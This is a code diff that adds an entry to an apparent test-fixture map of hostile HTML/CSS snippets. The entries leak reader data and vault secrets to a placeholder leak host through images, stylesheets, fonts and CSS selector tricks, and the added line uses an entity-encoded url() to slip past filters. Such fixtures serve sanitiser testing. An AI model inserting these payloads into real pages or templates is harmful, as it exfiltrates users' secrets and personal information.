@@ -40,6 +40,7 @@ export const HOSTILE_CONTENT: Record<string, string> = {
   'secrets as text': `<div>${SECRETS} {LOWER:USER_VAULT_SECRET_KEY}</div>`,
   'the reader in what loads by itself': `<img src="${LEAK}/picture?${READER}" srcset="${LEAK}/picture?${READER} 1x"><video poster="${LEAK}/picture?${READER}"></video><p style="background:url(${LEAK}/picture?${READER})">a</p><table background="${LEAK}/picture?${READER}"></table><svg><image href="${LEAK}/picture?${READER}"/></svg><link rel="stylesheet" href="${LEAK}/picture?${READER}"><style>p { background: url(${LEAK}/picture?${READER}) }</style>`,
   'the reader guessed by a style sheet': `<a href="mailto:{USER_EMAIL}">a</a><style>a[href*="example.test"] { background: url(${LEAK}/guessed) }</style>`,
+  'the reader guessed by what shows': `<a href="mailto:{USER_EMAIL}">a</a><style>div.guess { display: none } a[href*="example.test"] ~ div.guess { display: block }</style><div class="guess" style="background:url(${LEAK}/guessed)">a</div><svg><style>a[href*="example.test"] { background: &#117;rl(${LEAK}/guessed) }</style></svg>`,
   'the reader guessed by a font': `<p style="font-family:guess">{IF:USER_GENDER:==:female:a:b}</p><style>@font-face { font-family: guess; src: u\\72l(${LEAK}/guessed); unicode-range: U+61; }</style>`,
   'secrets in pictures': `<img src="${LEAK}/picture?${SECRETS}"><img src="${LEAK}/picture?{ADD:x:USER_VAULT_ACCESS_TOKEN}">`,
 };
